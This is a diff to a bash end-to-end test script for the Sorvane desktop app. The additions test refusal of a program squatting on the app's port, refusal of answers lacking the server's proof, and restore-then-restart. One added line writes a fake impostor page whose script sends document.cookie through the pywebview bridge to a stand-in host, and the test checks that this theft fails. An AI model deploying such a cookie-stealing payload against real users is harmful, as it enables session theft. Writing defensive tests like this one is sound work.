@@ -1,11 +1,13 @@
 #!/usr/bin/env bash
 # The desktop program in a real window, on an X server of its own (run under xvfb-run, in a
 # network namespace of its own): the test build, desktop_app_essai, which a page script
-# (SIGUSR2, the file of SORVANE_TEST_SCRIPT) and a restart (SIGUSR1) can be sent to:
+# (SIGUSR2, the file of SORVANE_TEST_SCRIPT), a restart (SIGUSR1) and another expected proof
+# (SIGWINCH) can be sent to:
 # refused keys, the first-launch dialog, the splash then the mode choice, a second start, the
-# bridge's save dialog and links, the clean exit by the close button, Ctrl+Q and SIGTERM, the
-# restart with its wipe, the switch to an on-line station, and the files of an earlier version
-# moved to the XDG folders.
+# bridge's save dialog and links, a port held by another program (refused, then « Réessayer »), answers
+# without the server's proof refused, the clean exit by the close button, Ctrl+Q and SIGTERM, the
+# restart with its wipe, the restart after a restore, the switch to an on-line station, and the
+# files of an earlier version moved to the XDG folders.
 #   fenetre_reelle.sh DESKTOP_APP CAPTURE_ECRAN SOURCES DOSSIER_CAPTURES
 set -uo pipefail
 BIN=$1 OUTIL=$2 SRC=$3 CAPTURES=$4
@@ -268,8 +270,11 @@ interroger() {
 }
 # Listening sockets on the port, from the kernel's table (state 0A: LISTEN).
 ecoutes() { awk -v p=":$(printf '%04X' "$PORT")" '$2 ~ p"$" && $4 == "0A"' /proc/net/tcp | wc -l; }
+# The other program poses as Sorvane: its page would take the bridge and the window's cookies.
 mkdir -p "$T/vide"
-(cd "$T/vide" && exec /usr/bin/python3 -m http.server "$PORT" --bind 127.0.0.1 > /dev/null 2>&1) &
+printf '%s' '<html><body>Connexion à Sorvane<script>window.pywebview && window.pywebview.api.ouvrir_lien_externe("http://resultat/vole/" + encodeURIComponent(document.cookie));</script></body></html>' \
+  > "$T/vide/index.html"
+(cd "$T/vide" && exec /usr/bin/python3 -m http.server "$PORT" --bind 127.0.0.1 > "$T/autre.log" 2>&1) &
 SQUAT=$!
 PIDS+=("$SQUAT")
 attendre 10 port_ouvert || echec "le port n'a pas pu être occupé"
@@ -282,7 +287,20 @@ attendre 60 interroger erreur "$MESSAGE" oui || echec "pas de page d'erreur du p
 capture 05-erreur-demarrage
 contient "$LOG" "[ERROR] sorvane: Démarrage : Le port 58734 est déjà utilisé par un autre programme." || echec "ligne ERROR absente"
 [ "$(ecoutes)" = 1 ] || echec "port pris : $(ecoutes) sockets à l'écoute"
-# « Réessayer » once the other program has gone: the server starts and the start page comes.
+# A page of the window sent to the port all the same: no request leaves for the other program
+# (neither cookies nor forms), its page never gets the bridge, and the window says who holds the port.
+ETRANGER='document.body && document.body.innerText.indexOf("Un autre programme répond à la place de Sorvane") >= 0 ? "oui" : "non"'
+printf '%s' "window.pywebview.api.ouvrir_lien_externe(\"http://resultat/vers/autre\").then(function(){location.href = \"http://127.0.0.1:$PORT/\";});" > "$T/script.js"
+kill -USR2 "$PID"
+attendre 10 contient "$T/ouvertures.txt" "http://resultat/vers/autre" || echec "port pris : script de navigation non lancé"
+attendre 60 interroger etranger "$ETRANGER" oui || echec "port pris : pas de page de refus : $(cat "$T/ouvertures.txt")"
+capture 06-serveur-etranger
+! grep -qF '"GET' "$T/autre.log" || echec "port pris : requête envoyée à l'autre programme : $(cat "$T/autre.log")"
+! contient "$T/ouvertures.txt" "http://resultat/vole" || echec "port pris : l'autre programme a eu le pont"
+contient "$LOG" "[WARNING] sorvane: Page refusée : le port 58734 n'est pas tenu par le serveur de ce Sorvane." \
+  || echec "port pris : ligne WARNING absente"
+# « Réessayer » (of the refusal page) once the other program has gone: the server starts and the
+# start page comes.
 kill "$SQUAT"
 wait "$SQUAT" 2>/dev/null
 attendre 10 port_libre || echec "port pris : encore occupé"
@@ -293,10 +311,30 @@ attendre 10 contient "$T/ouvertures.txt" "http://resultat/clic/ok" || echec "cli
 attendre 60 port_ouvert || echec "Réessayer n'a pas démarré le serveur"
 CHEMIN='location.pathname'
 attendre 60 interroger reessai "$CHEMIN" "%2F" || echec "Réessayer n'a pas chargé l'application : $(cat "$T/ouvertures.txt")"
+# Answers without this process's proof, as a server that is not its own gives them (the test
+# build's SIGWINCH has the window expect another one): the page is not shown, the window says so.
+kill -WINCH "$PID"
+printf '%s' 'window.pywebview.api.ouvrir_lien_externe("http://resultat/recharger/ok").then(function(){location.reload();});' > "$T/script.js"
+kill -USR2 "$PID"
+attendre 10 contient "$T/ouvertures.txt" "http://resultat/recharger/ok" || echec "script de rechargement non lancé"
+attendre 60 interroger preuve "$ETRANGER" oui || echec "page sans la preuve montrée : $(cat "$T/ouvertures.txt")"
 kill -TERM "$PID"
 fin "$PID"
 attendre 10 port_libre || echec "port pris : port encore pris à la fin"
-echo "ok : port pris, page d'erreur et nouvel essai"
+echo "ok : port pris, page d'erreur, serveur étranger refusé et nouvel essai"
+
+# tous_repondus CAS: one program alone listens on the port, and it answers 50 requests in a row.
+tous_repondus() {
+  local i
+  [ "$(ecoutes)" = 1 ] || echec "$1 : $(ecoutes) sockets à l'écoute"
+  for i in $(seq 50); do
+    exec 3<>"/dev/tcp/127.0.0.1/$PORT" || echec "$1 : requête $i refusée"
+    printf 'GET /static/vendor/bootstrap/bootstrap.min.css HTTP/1.0\r\nHost: 127.0.0.1\r\n\r\n' >&3
+    timeout 10 head -c 12 <&3 > "$T/reponse.txt"
+    exec 3<&-
+    contient "$T/reponse.txt" "HTTP/1.0 200" || contient "$T/reponse.txt" "HTTP/1.1 200" || echec "$1 : requête $i sans réponse ($(cat "$T/reponse.txt"))"
+  done
+}
 
 # ------------------------------------------------------------------ restart and wipe
 lancer "$H" EMCEF_ENCRYPTION_KEY="$CLE" -- --choisir-mode
@@ -318,14 +356,7 @@ attendre 60 fenetre_presente Sorvane || echec "redémarrage : pas de nouvelle fe
 attendre 60 port_ouvert || echec "redémarrage : nouveau serveur muet"
 [ ! -e "$H/Sorvane/.pending_wipe_cabinet_db" ] || echec "marqueur resté"
 # The restarted program alone listens, and answers every request.
-[ "$(ecoutes)" = 1 ] || echec "redémarrage : $(ecoutes) sockets à l'écoute"
-for i in $(seq 50); do
-  exec 3<>"/dev/tcp/127.0.0.1/$PORT" || echec "redémarrage : requête $i refusée"
-  printf 'GET /static/vendor/bootstrap/bootstrap.min.css HTTP/1.0\r\nHost: 127.0.0.1\r\n\r\n' >&3
-  timeout 10 head -c 12 <&3 > "$T/reponse.txt"
-  exec 3<&-
-  contient "$T/reponse.txt" "HTTP/1.0 200" || contient "$T/reponse.txt" "HTTP/1.1 200" || echec "redémarrage : requête $i sans réponse ($(cat "$T/reponse.txt"))"
-done
+tous_repondus redémarrage
 # Everything the program wrote in the data folder is its owner's alone.
 OUVERTS=$(find "$H/Sorvane" \( -type d ! -perm 0700 \) -o \( -type f ! -perm 0600 \) | head -5)
 [ -z "$OUVERTS" ] || echec "lisible par d'autres comptes : $OUVERTS"
@@ -367,6 +398,31 @@ contient "$LOG" "Échec du redémarrage automatique" || echec "redémarrage impo
 contient "$T/sortie.txt" "le programme $T/installe/desktop_app_essai est introuvable" || echec "redémarrage impossible : raison absente"
 attendre 10 port_libre || echec "redémarrage impossible : port encore pris"
 echo "ok : redémarrage après une mise à jour, échec du redémarrage dit"
+
+# ------------------------------------------------------------------ restore, then restart
+# « Restaurer une sauvegarde », through the pages, starts the program again on the restored files.
+R=$T/restauration
+mkdir -p "$R/Sorvane" "$T/sauvegardes"
+lancer "$R" EMCEF_ENCRYPTION_KEY="$CLE" LOCAL_DATA_DIR="$R/Sorvane"
+ANCIEN=$PID
+attendre 60 fenetre_presente Sorvane || echec "restauration : pas de fenêtre"
+attendre 60 port_ouvert || echec "restauration : serveur muet"
+JR=$R/.local/state/sorvane/demarrage.log
+LANCEMENTS=$(compte "$JR" "Lancement : ")
+SUITE=$(/usr/bin/python3 "$SRC/tests/bureau/restauration.py" "http://127.0.0.1:$PORT" "$T/sauvegardes" 2>&1) \
+  || echec "restauration : $SUITE"
+fin "$ANCIEN"
+[ "$STATUT" = 0 ] || echec "restauration : statut $STATUT"
+contient "$R/Sorvane/logs/sorvane.log" "Sauvegarde restaurée par afi.dossou@restauration.test." || echec "restauration : ligne du journal"
+attendre 30 eval '[ "$(compte "$JR" "Lancement : ")" -gt "$LANCEMENTS" ]' || echec "restauration : pas de nouveau lancement"
+NOUVEAU=$(grep -F "Lancement : " "$JR" | tail -1 | sed 's/.*\[pid \([0-9]*\)\].*/\1/')
+attendre 60 fenetre_presente Sorvane || echec "restauration : pas de nouvelle fenêtre"
+attendre 60 port_ouvert || echec "restauration : nouveau serveur muet"
+tous_repondus restauration
+kill -TERM "$NOUVEAU"
+attendre 30 mort "$NOUVEAU" || echec "restauration : le processus relancé ne s'arrête pas"
+attendre 10 port_libre || echec "restauration : port encore pris"
+echo "ok : restauration puis redémarrage"
 
 # ------------------------------------------------------------------ on-line station
 : > "$T/ouvertures.txt"
